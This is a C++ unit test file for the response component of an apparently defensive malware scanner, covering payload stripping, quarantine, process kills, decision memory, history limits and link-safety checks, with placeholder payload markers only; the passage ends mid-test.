// The response policy and the actions on real files, folders and links, a real process for the
// kill, and a fake runner for the persistence commands.
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <signal.h>
#include <spawn.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/sysmacros.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <unistd.h>

#include <chrono>
#include <cstring>
#include <functional>
#include <map>
#include <sstream>
#include <thread>

#include "base/strings.h"
#include "findings/reasons.h"
#include "fixture.h"
#include "helpers/helpers.h"

// Puts findings through the response and checks what it leaves behind: the Action text on the
// finding, the list of findings acted on, the files on disk and the history entries. The tests
// build a finding with Crit, place files under root_ and run a Protector that keeps its quarantine
// and decisions in data_. Kill signals go to the fake host_ and commands to the fake runner_, so
// their answers must be set before the response runs. One test drops the fake host and kills a
// child started through Sleeper, which hands environ to the spawn call.
extern char** environ;

namespace rookhollow::protect {
namespace {

using findings::Finding;
using findings::Severity;
using rookhollow::testing::FakeRunner;
using ::testing::ElementsAre;
using ::testing::EndsWith;
using ::testing::HasSubstr;
using ::testing::IsEmpty;
using testing::kGood;
using testing::kPayload;
using ::testing::MatchesRegex;
using ::testing::Not;
using testing::ProtectTest;
using ::testing::StartsWith;
namespace fs = base::fs;
using base::filepath::Dir;
using base::filepath::Join;

// Hands back a shared record, so the Action that Respond or Clean writes is read through the same
// pointer the test holds. Tests that respond to one path twice build a second finding, since the
// first already carries its outcome. A test that needs a lower level changes Severity afterwards.
findings::FindingPtr Crit(std::string category, std::string path, findings::Meta meta = {}) {
  return findings::Make(Finding{.Severity = Severity::kCritical,
                                .Category = std::move(category),
                                .Title = "finding",
                                .Path = std::move(path),
                                .Meta = std::move(meta)});
}

// An asker that records each question and gives one answer.
struct FakeAsker {
  explicit FakeAsker(std::string a) : answer(std::move(a)) {}
  // Given back word for word to each question, so the test picks the branch: "delete" takes the
  // offered action, "delete permanently" keeps no copy, "allow" is remembered, and "timeout" or an
  // unknown word counts as no decision.
  std::string answer;
  std::vector<std::string> labels;
  // The callback captures this, so the FakeAsker has to stay alive and in place until Respond
  // returns. An empty labels list afterwards proves that no question was put.
  Asker fn() {
    return [this](const Finding&, std::string_view label) {
      labels.emplace_back(label);
      return answer;
    };
  }
};

// --- the policy matrix ---

enum class Kind { kProcess, kStrip, kWhole, kHighFlagged, kNoPath, kOwnPid };

// One row holds the finding, the switches given to the response and the outcome expected of it.
// The rows are independent of each other, so a new one can go anywhere in the table.
struct PolicyCase {
  const char* name;
  Kind kind;
  // Governs processes only: the file rows give the same result whichever way it is set.
  bool auto_kill;
  // Decides what happens to a file when there is no asker or the asker brings no decision. An
  // explicit answer overrides it in both directions: "delete" acts with it off, and "keep" leaves
  // the file with it on.
  bool act;
  const char* answer;  // nullptr: no asker
  bool dry;
  // Being a pattern for the entire text, "" demands that Action stays empty, and literal
  // parentheses need escaping.
  const char* action;  // full match
  // Set for a dry run as well when the action would have been taken, because Respond returns those
  // findings too. A file left in place by an answer is not counted.
  bool acted;
  const char* file;  // "same", "stripped", "gone"
  // Not implied by having an answer: the HIGH row and the row without a path supply one and still
  // expect no question.
  bool asked;
};

// The copy's path differs from run to run, hence a pattern instead of fixed text. Dry rows spell
// the text out again because they need "would have: " in front.
constexpr const char* kStripped = "removed [0-9]+ bytes of payload \\(original in /.+\\)";

// Reading two rows together shows the fallback. With "timeout" and act off, the text is "no
// decision (timeout); left in place" and the file stays the same; with act on, the same answer
// strips the payload and the removal text follows the semicolon.
const PolicyCase kPolicy[] = {
    // processes and connections: killed only with autoKill, never asked
    {"process, no auto-kill", Kind::kProcess, false, true, nullptr, false, "", false, "same",
     false},
    {"process, auto-kill", Kind::kProcess, true, false, nullptr, false, "killed PID 4242", true,
     "same", false},
    {"process, auto-kill, asker", Kind::kProcess, true, false, "keep", false, "killed PID 4242",
     true, "same", false},
    {"process, auto-kill, dry", Kind::kProcess, true, true, nullptr, true, "would kill PID 4242",
     true, "same", false},
    {"own process", Kind::kOwnPid, true, true, nullptr, false, "", false, "same", false},
    // a file with an appended payload
    {"strip, act off, no asker", Kind::kStrip, true, false, nullptr, false, "", false, "same",
     false},
    {"strip, act on", Kind::kStrip, false, true, nullptr, false, kStripped, true, "stripped",
     false},
    {"strip, act on, dry", Kind::kStrip, false, true, nullptr, true,
     "would have: removed [0-9]+ bytes of payload \\(original in /.+\\)", true, "same", false},
    {"strip, delete", Kind::kStrip, false, false, "delete", false, kStripped, true, "stripped",
     true},
    {"strip, delete, dry", Kind::kStrip, false, false, "delete", true,
     "would have: removed [0-9]+ bytes of payload \\(original in /.+\\)", true, "same", true},
    // the default answer leaves the file and remembers nothing; an allow is its own answer
    {"strip, keep", Kind::kStrip, false, true, "keep", false,
     "left in place by user \\(still reported\\)", false, "same", true},
    {"strip, keep, dry", Kind::kStrip, false, true, "keep", true,
     "would have: left in place by user \\(still reported\\)", false, "same", true},
    {"strip, allow", Kind::kStrip, false, true, "allow", false, "kept by user \\(allowed\\)", false,
     "same", true},
    {"strip, allow, dry", Kind::kStrip, false, true, "allow", true,
     "would have: kept by user \\(allowed\\)", false, "same", true},
    {"strip, timeout, act off", Kind::kStrip, false, false, "timeout", false,
     "no decision \\(timeout\\); left in place", false, "same", true},
    {"strip, timeout, act on", Kind::kStrip, false, true, "timeout", false,
     "no decision \\(timeout\\); removed [0-9]+ bytes of payload \\(original in /.+\\)", true,
     "stripped", true},
    {"strip, unavailable, act on, dry", Kind::kStrip, false, true, "unavailable", true,
     "would have: no decision \\(unavailable\\); removed [0-9]+ bytes .+", true, "same", true},
    {"strip, other answer, act off, dry", Kind::kStrip, false, false, "maybe", true,
     "would have: no decision \\(maybe\\); left in place", false, "same", true},
    // a wholly malicious file
    {"whole, act on", Kind::kWhole, false, true, nullptr, false, "quarantined to /.+", true, "gone",
     false},
    {"whole, act on, dry", Kind::kWhole, false, true, nullptr, true,
     "would have: quarantined to /.+", true, "same", false},
    {"whole, act off", Kind::kWhole, false, false, nullptr, false, "", false, "same", false},
    // the offered action is the quarantine; deleting for good is a choice of its own
    {"whole, offered", Kind::kWhole, false, false, "delete", false, "quarantined to /.+", true,
     "gone", true},
    {"whole, offered, dry", Kind::kWhole, false, false, "delete", true,
     "would have: quarantined to /.+", true, "same", true},
    {"whole, delete permanently", Kind::kWhole, false, false, "delete permanently", false,
     "deleted \\(user confirmed\\)", true, "gone", true},
    {"whole, delete permanently, dry", Kind::kWhole, false, false, "delete permanently", true,
     "would have: deleted \\(user confirmed\\)", true, "same", true},
    {"whole, keep", Kind::kWhole, false, true, "keep", false,
     "left in place by user \\(still reported\\)", false, "same", true},
    {"whole, timeout, act on", Kind::kWhole, false, true, "timeout", false,
     "no decision \\(timeout\\); quarantined to /.+", true, "gone", true},
    // findings the policy passes over
    {"HIGH with every flag", Kind::kHighFlagged, true, true, "delete", false, "", false, "same",
     false},
    {"CRITICAL without a path", Kind::kNoPath, true, true, "delete", false, "", false, "same",
     false},
};

// Runs each row in a scanned folder and a data folder of its own, so an allow or a history entry
// from one row cannot change the next. The fake host is shared by all rows, which is why signals
// are compared as counts before and after.
TEST_F(ProtectTest, PolicyMatrix) {
  // The command line equals the Cmd of the kProcess finding. A process whose command line differs
  // from its finding is not killed, as the test with a real process shows, so the two texts must
  // be changed together.
  host_->procs = {{.PID = 4242, .PPID = 1, .Name = "node", .Cmd = "node evil.js"}};
  int row = 0;
  for (const auto& c : kPolicy) {
    SCOPED_TRACE(c.name);
    const std::string data = Join({data_.path(), std::to_string(row)});
    // The increment belongs to this second use of row, so both folders of a case get the same
    // number. Moving it to the line above would pair data folder 0 with root 1.
    const std::string root = Join({root_, std::to_string(row++)});
    ASSERT_TRUE(fs::MkdirAll(root));
    const std::string file = Join({root, "index.js"});
    // A clean part followed by the payload at the end, so a correct strip leaves exactly kGood.
    const std::string original = std::string(kGood) + std::string(kPayload);
    ASSERT_TRUE(fs::WriteFile(file, original, 0644));

    findings::FindingPtr f;
    switch (c.kind) {
      case Kind::kProcess:
        f = Crit("malicious_process", "", {.PID = 4242, .Kill = true, .Cmd = "node evil.js"});
        break;
      case Kind::kOwnPid:
        // Kill is set and the row turns auto_kill on, so the flags by themselves call for a kill.
        // The target is the test's own process, and the response must pass over it with an empty
        // Action.
        f = Crit("c2_connection", "", {.PID = ::getpid(), .Kill = true});
        break;
      case Kind::kStrip:
        f = Crit("config_injection", file, {.Cleanable = true});
        break;
      case Kind::kWhole:
        f = Crit("disguised_payload", file, {.Quarantine = true});
        break;
      case Kind::kHighFlagged:
        f = Crit("persistence_systemd", file,
                 {.Kill = true, .Cleanable = true, .Quarantine = true, .SystemdUnit = "x.service"});
        // Lowered after Crit has built the finding, with a path and every flag still in place, so
        // the severity is the one thing that can hold the response back.
        f->Severity = Severity::kHigh;
        break;
      case Kind::kNoPath:
        f = Crit("persistence_autostart", "", {.Cleanable = true, .Quarantine = true});
        break;
    }
    // Taken once the file is written and before the protector exists, so any change seen later
    // comes from the response.
    const auto root_before = Snapshot(root);
    const size_t signals_before = host_->Signals().size();

    // Built with New so that the row can name its own data folder. The null is the UI, which the
    // quarantine limit test supplies to capture what is printed.
    auto p = New(info_, iocs_, data, nullptr, c.dry);
    p->Roots = {root};
    FakeAsker asker{c.answer ? c.answer : ""};
    // An empty Asker is not the same as one that gives an empty answer: without an asker nothing
    // is asked and act alone decides, while an unknown answer is reported as "no decision".
    auto acted = p->Respond({f}, c.auto_kill, c.act, c.answer ? asker.fn() : Asker{});

    EXPECT_THAT(f->Action, MatchesRegex(c.action));
    EXPECT_EQ(acted.size(), c.acted ? 1u : 0u);
    if (c.acted) {
      EXPECT_EQ(acted[0], f);  // the same shared record
    }
    EXPECT_EQ(!asker.labels.empty(), c.asked);
    const std::string file_state = std::string(c.file);
    if (file_state == "same") {
      EXPECT_EQ(Snapshot(root), root_before);
    } else if (file_state == "stripped") {
      EXPECT_EQ(Read(file), kGood);
    } else {
      EXPECT_FALSE(fs::Exists(file));
    }

    const bool killed = host_->Signals().size() > signals_before;
    // A dry kill says "would kill PID 4242" and counts as acted, yet no signal may reach the host.
    EXPECT_EQ(killed, c.kind == Kind::kProcess && c.auto_kill && !c.dry);

    // The asked test has to come first. Rows without an asker hold a null answer, and building a
    // std::string from null is undefined behaviour; the short circuit keeps them away from it.
    const bool kept = c.asked && std::string(c.answer) == "allow";
    EXPECT_EQ(fs::Exists(Join({data, "decisions.json"})), kept && !c.dry);
    // An allow given in a dry run is remembered by this protector although decisions.json is not
    // written. Within the run the finding counts as kept; a later run would not know of it.
    EXPECT_EQ(p->KeptByUser(*f), kept);

    auto history = fs::ReadFile(Join({data, "quarantine", "index.jsonl"}));
    // File actions enter the history in a dry run too, carrying a mark, but a dry kill leaves no
    // entry. For all other rows, acted and recorded go together.
    const bool recorded = c.acted && !(c.kind == Kind::kProcess && c.dry);
    EXPECT_EQ(history.has_value(), recorded);
    if (c.dry) {
      // A dry run leaves the quarantine empty but for its marked history entries.
      auto q = Snapshot(Join({data, "quarantine"}));
      for (const auto& [rel, _] : q) EXPECT_EQ(rel, "index.jsonl");
      if (history) {
        EXPECT_THAT(*history, HasSubstr("\"dry_run\":true"));
      }
    }
  }
}

// The label comes from the flags as well as the category. Cleanable alone reads "Remove payload",
// adding StripLines turns it into "Remove hidden entries", and a persistence category needs no
// flag at all to get a label and a decision.
TEST_F(ProtectTest, ActionWordsAndNeedsDecision) {
  struct {
    findings::FindingPtr f;
    const char* label;
  } cases[] = {
      {Crit("gitignore_tampering", "/p", {.Cleanable = true, .StripLines = {"x"}}),
       "Remove hidden entries"},
      {Crit("config_injection", "/p", {.Cleanable = true}), "Remove payload"},
      {Crit("persistence_systemd", "/p"), "Remove persistence"},
      {Crit("rat_footprint", "/p"), "Remove persistence"},
      {Crit("stage4_runtime", "/p"), "Remove persistence"},
      {Crit("fake_font_loader", "/p", {.Quarantine = true}), "Quarantine the file"},
  };
  auto p = Make();
  for (const auto& c : cases) {
    EXPECT_EQ(p->ActionWord(*c.f), c.label) << c.f->Category;
    EXPECT_TRUE(NeedsDecision(*c.f)) << c.f->Category;
  }
  // Each of the next checks takes away one condition: first the flags, then the path, then the
  // CRITICAL level. Losing any one of them is enough for no question to be asked.
  EXPECT_FALSE(NeedsDecision(*Crit("config_injection", "/p")));
  EXPECT_FALSE(NeedsDecision(*Crit("config_injection", "", {.Cleanable = true})));
  auto high = Crit("config_injection", "/p", {.Cleanable = true});
  high->Severity = Severity::kHigh;
  EXPECT_FALSE(NeedsDecision(*high));
  // The bare word does not count; a kind has to follow, as in "persistence_cron".
  EXPECT_FALSE(isPersistence("persistence"));
  EXPECT_TRUE(isPersistence("persistence_cron"));
}

// Make opens the same data folder each time, which is how the second protector learns of the first
// one's answer. The act switch is on throughout, so the test also shows that a stored allow wins
// over automatic removal.
TEST_F(ProtectTest, AllowDecisionHoldsForTheUnchangedFileOnly) {
  const std::string file = Put("next.config.js", std::string(kGood) + std::string(kPayload));
  auto p = Make();
  FakeAsker keep{"allow"};
  auto f = Crit("config_injection", file, {.Cleanable = true});
  p->Respond({f}, false, true, keep.fn());
  EXPECT_EQ(f->Action, "kept by user (allowed)");
  EXPECT_THAT(keep.labels, ElementsAre("Remove payload"));

  auto again = Crit("config_injection", file, {.Cleanable = true});
  auto q = Make();  // a later run reads the decision back
  // Answers "delete", so a question that should not be asked would show twice: as a recorded label
  // and as a changed file. The third finding uses the same asker to show the question returning.
  FakeAsker never{"delete"};
  EXPECT_THAT(q->Respond({again}, false, true, never.fn()), IsEmpty());
  EXPECT_EQ(again->Action, "kept (user decision, unchanged file)");
  EXPECT_THAT(never.labels, IsEmpty());

  // Once the content changes the question comes back.
  ASSERT_TRUE(fs::WriteFile(file, std::string(kGood) + "/* edit */\n" + std::string(kPayload)));
  // The edit sits between the good part and the payload, so the payload is still at the end and
  // the "delete" answer can strip it. That is why one finding is acted on here.
  auto third = Crit("config_injection", file, {.Cleanable = true});
  EXPECT_EQ(q->Respond({third}, false, true, never.fn()).size(), 1u);
  EXPECT_EQ(never.labels.size(), 1u);
}

TEST_F(ProtectTest, StripRemovesTheTailAndRecordsIt) {
  // Shows where the cut falls. In the third case the 40 blanks go with the marker and a line feed
  // is added: 56 bytes become 7, so 49 are reported. In the fourth, "y(); " shares the marker's
  // line and goes too, removing 18 bytes and keeping "x();" with its line feed.
  struct {
    const char* name;
    std::string content;
    std::string kept;
  } cases[] = {
      {"payload line", std::string(kGood) + std::string(kPayload), std::string(kGood)},
      {"payload followed by blank lines", std::string(kGood) + "SIGALPHA()\n\n  \n\t\n",
       std::string(kGood)},
      {"blanks before the payload are trimmed", "a = 1;" + std::string(40, ' ') + "SIGALPHA()",
       "a = 1;\n"},
      {"marker on the last line, no line feed", "x();\ny(); polinxrider()", "x();\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // An unusual mode on purpose: a replacement file created with default permissions would show
    // up in the later comparison with 0750.
    const std::string file = Put("s.js", c.content, 0750);
    const auto ino = fs::Lstat(file)->ino;
    const std::string outside_link = Join({root_dir_.path(), "hardlink"});
    ::unlink(outside_link.c_str());
    // Creating a hard link fails when the name exists, and each case uses the same name, so the
    // link of the previous case has to be unlinked first.
    ASSERT_EQ(::link(file.c_str(), outside_link.c_str()), 0);
    auto p = Make();
    auto f = Crit("config_injection", file, {.Cleanable = true, .Evidence = {"SIGALPHA"}});
    ASSERT_TRUE(p->Clean(*f)) << f->Action;
    EXPECT_EQ(Read(file), c.kept);
    // A difference in size, not a position in the file: where a line feed is added after the cut,
    // it lowers the number by one.
    const int64_t removed = static_cast<int64_t>(c.content.size() - c.kept.size());
    const std::string prefix = fmt::format("removed {} bytes of payload (original in ", removed);
    ASSERT_THAT(f->Action, StartsWith(prefix));
    ASSERT_TRUE(f->Action.ends_with(")"));
    // What stays after taking off the prefix and the closing parenthesis is the path of the saved
    // copy. Changing the wording of the action text breaks this step.
    const std::string copy = f->Action.substr(prefix.size(), f->Action.size() - prefix.size() - 1);
    // The copy holds the file as it was before the strip, payload included, so the removed part
    // can be looked at or put back.
    EXPECT_EQ(Read(copy), c.content);
    EXPECT_FALSE(f->Meta.MidFileInjection);
    EXPECT_GT(f->Meta.Cut, 0);
    // Replaced by rename with the mode kept: the old inode (and a hard link to it) is untouched.
    auto info = fs::Lstat(file);
    EXPECT_EQ(info->mode & 07777, 0750);
    EXPECT_NE(info->ino, ino);
    EXPECT_EQ(Read(outside_link), c.content);
    // Replacing by rename needs a second name for a moment; none may stay behind in the scanned
    // folder.
    for (const auto& [rel, _] : Snapshot(root_))
      EXPECT_THAT(rel, ::testing::Not(HasSubstr(".tmp")));

    auto e = p->Entries().back();
    EXPECT_EQ(e.Type, "clean");
    EXPECT_EQ(e.Original, file);
    EXPECT_EQ(e.Cut, f->Meta.Cut);
    EXPECT_EQ(e.RemovedBytes, removed);
    EXPECT_EQ(e.Threat, "Trojan:JS/PolinRider.ConfigInject");
    EXPECT_THAT(e.Evidence, ElementsAre("SIGALPHA"));
    EXPECT_FALSE(e.Reason.empty());
  }
}

// Stripping is correct only when everything from the payload to the end can go. Here either good
// code follows the marker, or the marker opens the file and nothing would be left to keep, so the
// whole file is moved to quarantine instead of being cut.
TEST_F(ProtectTest, PayloadThatIsNotATrailingAppendQuarantinesTheWholeFile) {
  for (const std::string& content :
       {std::string(kGood) + "SIGALPHA();\nmore();\n", std::string("SIGALPHA at the start\n")}) {
    const std::string file = Put("m.js", content);
    auto p = Make();
    auto f = Crit("config_injection", file, {.Cleanable = true});
    ASSERT_TRUE(p->Clean(*f));
    EXPECT_TRUE(f->Meta.MidFileInjection);
    EXPECT_THAT(f->Action,
                StartsWith("payload is not a trailing append; whole file quarantined to "));
    EXPECT_FALSE(fs::Exists(file));
    EXPECT_EQ(p->Entries().back().Type, "quarantine");
  }
  // Nothing found at all: the payload is gone already, and the file is left alone.
  const std::string plain = Put("n.js", "nothing here\n");
  auto f = Crit("config_injection", plain, {.Cleanable = true});
  // False means that nothing was changed, not that something failed; Action tells the two apart.
  // "already clean" is the harmless case, while failures begin with "clean failed".
  EXPECT_FALSE(Make()->Clean(*f));
  EXPECT_EQ(f->Action, "already clean");
  EXPECT_FALSE(f->Meta.MidFileInjection);
  EXPECT_EQ(Read(plain), "nothing here\n");
}

TEST_F(ProtectTest, StripLeavesFilesItCannotReadAlone) {
  const std::string big = Join({root_, "big.js"});
  // The filler alone is 20971521 bytes, one more than 20 MiB, and the payload comes after it. The
  // file is left whole and Action stays empty, so it does not claim that the file is clean.
  ASSERT_TRUE(fs::WriteFile(big, std::string((20 << 20) + 1, 'a') + std::string(kPayload)));
  auto f = Crit("config_injection", big, {.Cleanable = true});
  auto p = Make();
  EXPECT_FALSE(p->Clean(*f));
  EXPECT_EQ(f->Action, "");
  EXPECT_TRUE(fs::Exists(big));
  auto missing = Crit("config_injection", Join({root_, "none.js"}), {.Cleanable = true});
  EXPECT_THAT(p->Respond({missing}, true, true, {}), IsEmpty());
  EXPECT_EQ(missing->Action, findings::kGoneBeforeResponse);  // nothing there to act on
  EXPECT_TRUE(p->Entries().empty());
}

TEST_F(ProtectTest, LineRemovalTakesOutOnlyTheListedEntries) {
  // Lines are compared without surrounding blanks, without a carriage return and without one
  // leading slash. So "  evil.js " and "/evil.js" both match the entry "evil.js", ".cache" matches
  // despite its CR, and "last" matches without a line feed. "//evil.js" has one slash too many and
  // stays. Three entries therefore take out four lines.
  const std::string original = "node_modules\n  evil.js \n/evil.js\n//evil.js\n.cache\r\nlast";
  const std::string ignore = Put(".gitignore", original, 0640);
  auto p = Make();
  auto f = Crit("gitignore_tampering", ignore,
                {.Cleanable = true, .StripLines = {"evil.js", ".cache", "last"}});
  auto acted = p->Respond({f}, false, true, {});
  ASSERT_EQ(acted.size(), 1u);
  EXPECT_EQ(Read(ignore), "node_modules\n//evil.js\n");
  EXPECT_EQ(fs::Lstat(ignore)->mode & 0777, 0640);
  // Each removed text is named once; the count is of lines.
  EXPECT_THAT(f->Action, MatchesRegex("removed 4 line\\(s\\): evil.js, .cache, last "
                                      "\\(original in /.+/\\.gitignore\\)"));
  auto e = p->Entries().back();
  EXPECT_EQ(e.Line, "evil.js, .cache, last");
  EXPECT_EQ(e.RemovedLines, 4);
  // Counts whole lines with their endings: 11 + 9 + 8 + 4 = 32 of the 55 bytes go, and 23 remain.
  EXPECT_EQ(e.RemovedBytes, static_cast<int64_t>(original.size() - Read(ignore).size()));
  // Lines leave from several places, so there is no single cut position to record.
  EXPECT_EQ(e.Cut, 0);

  // The earlier removal already rewrote the file, and this entry was not in it to begin with.
  // Finding no match is reported as a failed clean, unlike the "already clean" of a missing
  // payload.
  auto none = Crit("gitignore_tampering", ignore, {.Cleanable = true, .StripLines = {"absent"}});
  EXPECT_FALSE(p->Clean(*none));
  EXPECT_EQ(none->Action, "clean failed: entries not found");
}

// A response that takes the quarantine over its limit says so at once, and names the setting;
// one that leaves it within the limit, or a dry run, says nothing of it.
TEST_F(ProtectTest, AResponseKeepsTheQuarantineWithinItsLimit) {
  struct Case {
    const char* name;
    int64_t limit;
    bool dry_run;
    bool a_expired;  // the oldest copy went to make room
  };
  // The files a and b take 614400 bytes each and c takes 100, together 1228900. That is over 1 <<
  // 20 (1048576) but under 4 << 20. Dropping a leaves 614500, so one expired copy is enough and b
  // and c must survive.
  const Case cases[] = {
      {"over the limit", 1 << 20, false, true},
      {"within the limit", 4 << 20, false, false},
      {"a dry run", 1 << 20, true, false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    // The cases share one data folder, and copies left by an earlier case would count towards the
    // limit of the next.
    ASSERT_TRUE(fs::RemoveAll(Join({data_.path(), "quarantine"})));
    std::ostringstream out;
    // The UI writes into out, so a warning printed during the response can be searched for
    // afterwards.
    ui::UI u = ui::New(true, false, {&out, false});
    auto p = New(info_, iocs_, data_.path(), &u, c.dry_run);
    p->Roots = {root_};
    p->QuarantineMax = c.limit;
    findings::Findings list;
    for (const char* name : {"a.woff2", "b.woff2", "c.woff2"}) {
      // The shift binds tighter than the conditional, so c gets 100 bytes and not 100 << 10. The
      // files go in as a, b, c, which makes a the oldest copy.
      list.push_back(Crit("fake_font",
                          Put(name, std::string(name[0] == 'c' ? 100 : 600 << 10, 'x')),
                          {.Quarantine = true}));
    }
    EXPECT_EQ(p->Respond(list, false, true, {}).size(), 3u);
    // Kept to the limit as each copy went in: nothing is left over it to warn about.
    EXPECT_EQ(out.str().find("The quarantine now takes "), std::string::npos) << out.str();
    if (!c.dry_run) {
      EXPECT_LE(quarantine_use(Join({data_.path(), "quarantine"})), c.limit);
    }
    // Expiry adds a "purge" entry and leaves the earlier "quarantine" entry in the history. Both
    // therefore name the same copy of a, and comparing the two paths proves that the purge refers
    // to the file that was really removed.
    std::map<std::string, std::string> copies, expired;
    for (const auto& e : p->Entries()) {
      if (e.Type == "quarantine") copies[base::filepath::Base(e.Original)] = e.Copy;
      if (e.Type == "purge") expired[base::filepath::Base(e.Original)] = e.ExpiredCopy;
    }
    EXPECT_EQ(expired.contains("a.woff2"), c.a_expired);
    if (c.a_expired) {
      EXPECT_EQ(expired["a.woff2"], copies["a.woff2"]);
      EXPECT_FALSE(fs::Exists(copies["a.woff2"]));
    }
    if (!c.dry_run) {
      EXPECT_TRUE(fs::Exists(copies["b.woff2"]));
      EXPECT_TRUE(fs::Exists(copies["c.woff2"]));
    }
  }
}

// However many entries a response records, or however long their texts, each history line stays
// short enough to be read back.
TEST_F(ProtectTest, HistoryLinesStayShortWhateverTheResponseHolds) {
  const std::string many(300, 'n');
  // The act function must record exactly one entry, because check is given the first and the count
  // is asserted to be one.
  struct Case {
    const char* name;
    std::function<void(Protector&)> act;
    std::function<void(const Entry&)> check;
  };
  const Case cases[] = {
      {"40000 copies of one entry",
       [&](Protector& p) {
         std::string text = "node_modules\n";
         // The same text 40000 times: the entry is named once while RemovedLines still gives the
         // full count, so repetition adds nothing to the length of the line.
         for (int i = 0; i < 40000; ++i) text += "spread.sh\n";
         auto f = Crit("gitignore_tampering", Put(".gitignore", text),
                       {.Cleanable = true, .StripLines = {"spread.sh"}});
         ASSERT_TRUE(p.Clean(*f));
         EXPECT_THAT(f->Action, StartsWith("removed 40000 line(s): spread.sh (original in "));
       },
       [](const Entry& e) {
         EXPECT_EQ(e.Line, "spread.sh");
         EXPECT_EQ(e.RemovedLines, 40000);
       }},
      {"4000 different entries",
       [&](Protector& p) {
         std::string text;
         std::vector<std::string> names;
         // The number at the end makes each name different, so merging repeats cannot help. Joined
         // together they exceed 1.2 million characters, and the field has to be clipped.
         for (int i = 0; i < 4000; ++i) {
           names.push_back(many + std::to_string(i));
           text += names.back() + "\n";
         }
         auto f = Crit("gitignore_tampering", Put(".gitignore", text),
                       {.Cleanable = true, .StripLines = names});
         ASSERT_TRUE(p.Clean(*f));
       },
       [&](const Entry& e) {
         EXPECT_EQ(e.RemovedLines, 4000);
         EXPECT_LE(e.Line.size(), kHistoryFieldMax);
         // Clipping takes the end of the text, so the first names stay readable.
         EXPECT_THAT(e.Line, StartsWith(many + "0, " + many + "1, "));
       }},
      {"long texts and much evidence",
       [&](Protector& p) {
         Entry e{
             .Type = "kill", .Title = std::string(2 << 20, 't'), .Cmd = std::string(2 << 20, 'c')};
         e.Evidence.assign(100, std::string(100000, '\x01'));
         ASSERT_TRUE(p.record(e));
       },
       [](const Entry& e) {
         EXPECT_EQ(e.Title, std::string(kHistoryFieldMax, 't'));
         EXPECT_EQ(e.Cmd.size(), kHistoryFieldMax);
         ASSERT_EQ(e.Evidence.size(), kHistoryEvidenceMax);
         EXPECT_EQ(e.Evidence[0].size(), kHistoryFieldMax);
       }},
      {"a folder of 100 sockets, noted and not copied",
       [&](Protector& p) {
         Entry e{.Type = "quarantine", .Original = "/p/link", .Copy = "/q/1/link"};
         for (int i = 0; i < 100; ++i) e.NotCopied.push_back(std::string(100000, 's'));
         ASSERT_TRUE(p.record(e));
       },
       [](const Entry& e) {
         ASSERT_EQ(e.NotCopied.size(), kHistoryEvidenceMax);
         EXPECT_EQ(e.NotCopied[0].size(), kHistoryFieldMax);
         // The last slot gives way to a count of what was left out, including the text it
         // replaced. With a maximum of 10, for example, nine names would be followed by "and 91
         // more".
         EXPECT_EQ(e.NotCopied.back(), fmt::format("and {} more", 100 - kHistoryEvidenceMax + 1));
       }},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // The data folder is the same for all cases, so the index is removed before the action;
    // otherwise entries of earlier cases would be counted as well.
    auto p = Make();
    (void)fs::Remove(p->Index);
    c.act(*p);
    for (const auto& line : HistoryLines()) {
      EXPECT_LT(base::json::Marshal(line).size(), kHistoryLineMax);
    }
    auto entries = p->Entries();
    ASSERT_EQ(entries.size(), 1u);
    c.check(entries[0]);
  }
}

// Each case pairs a path with the reason it must be refused. Both folders are compared before and
// after, so a write that passes through a link is noticed even when the action text looks right.
TEST_F(ProtectTest, ActionsNeverWriteThroughLinksOrOutsideTheRoot) {
  fs::TempDir elsewhere("rh-protect-outside-");
  const std::string outside = Join({elsewhere.path(), "victim.js"});
  const std::string victim = std::string(kGood) + std::string(kPayload);
  ASSERT_TRUE(fs::WriteFile(outside, victim));
  const std::string inside = Put("real.js", victim);
  ASSERT_EQ(::symlink(outside.c_str(), Join({root_, "to-outside.js"}).c_str()), 0);
  ASSERT_EQ(::symlink(inside.c_str(), Join({root_, "to-inside.js"}).c_str()), 0);
  // A path below this link starts with the root's own name but leads elsewhere. Comparing path
  // text would accept it, so the check has to resolve the folders on the way.
  ASSERT_EQ(::symlink(elsewhere.path().c_str(), Join({root_, "sub"}).c_str()), 0);
  ASSERT_EQ(::symlink(".gitignore.real", Join({root_, ".gitignore"}).c_str()), 0);
  Put(".gitignore.real", "evil.js\nok\n");

  // With a null answer the action runs because act is on. The one case with an answer covers the
  // permanent delete, which cannot be reached without a question.
  struct {
    const char* name;
    findings::FindingPtr f;
    const char* answer;
    const char* action;
  } cases[] = {
      {"strip outside the root", Crit("config_injection", outside, {.Cleanable = true}), nullptr,
       "clean failed: .*/victim.js lies outside the scanned folders"},
      {"quarantine outside the root", Crit("disguised_payload", outside, {.Quarantine = true}),
       nullptr, "quarantine failed: .*/victim.js lies outside the scanned folders"},
      {"delete outside the root", Crit("disguised_payload", outside, {.Quarantine = true}),
       "delete permanently", "delete failed: .*/victim.js lies outside the scanned folders"},
      {"link to a file outside",
       Crit("config_injection", Join({root_, "to-outside.js"}), {.Cleanable = true}), nullptr,
       "clean failed: .*/to-outside.js is a symbolic link"},
      {"folder link to outside",
       Crit("config_injection", Join({root_, "sub", "victim.js"}), {.Cleanable = true}), nullptr,
       "clean failed: .*/sub/victim.js lies outside the scanned folders"},
      {"link to a file inside",
       Crit("config_injection", Join({root_, "to-inside.js"}), {.Cleanable = true}), nullptr,
       "clean failed: .*/to-inside.js is a symbolic link"},
      {"ignore file that is a link",
       Crit("gitignore_tampering", Join({root_, ".gitignore"}),
            {.Cleanable = true, .StripLines = {"evil.js"}}),
       nullptr, "clean failed: .*/\\.gitignore is a symbolic link"},
      {"unit file outside the root",
       Crit("persistence_systemd", outside, {.Quarantine = true, .SystemdUnit = "evil.service"}),
       nullptr, "quarantine failed: .*/victim.js lies outside the scanned folders"},
  };
  const auto root_before = Snapshot(root_);
  const auto outside_before = Snapshot(elsewhere.path());
  auto p = Make();
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    FakeAsker asker{c.answer ? c.answer : ""};
    EXPECT_THAT(p->Respond({c.f}, false, true, c.answer ? asker.fn() : Asker{}), IsEmpty());
    EXPECT_THAT(c.f->Action, MatchesRegex(c.action));
  }
  EXPECT_EQ(Snapshot(root_), root_before);
  EXPECT_EQ(Snapshot(elsewhere.path()), outside_before);
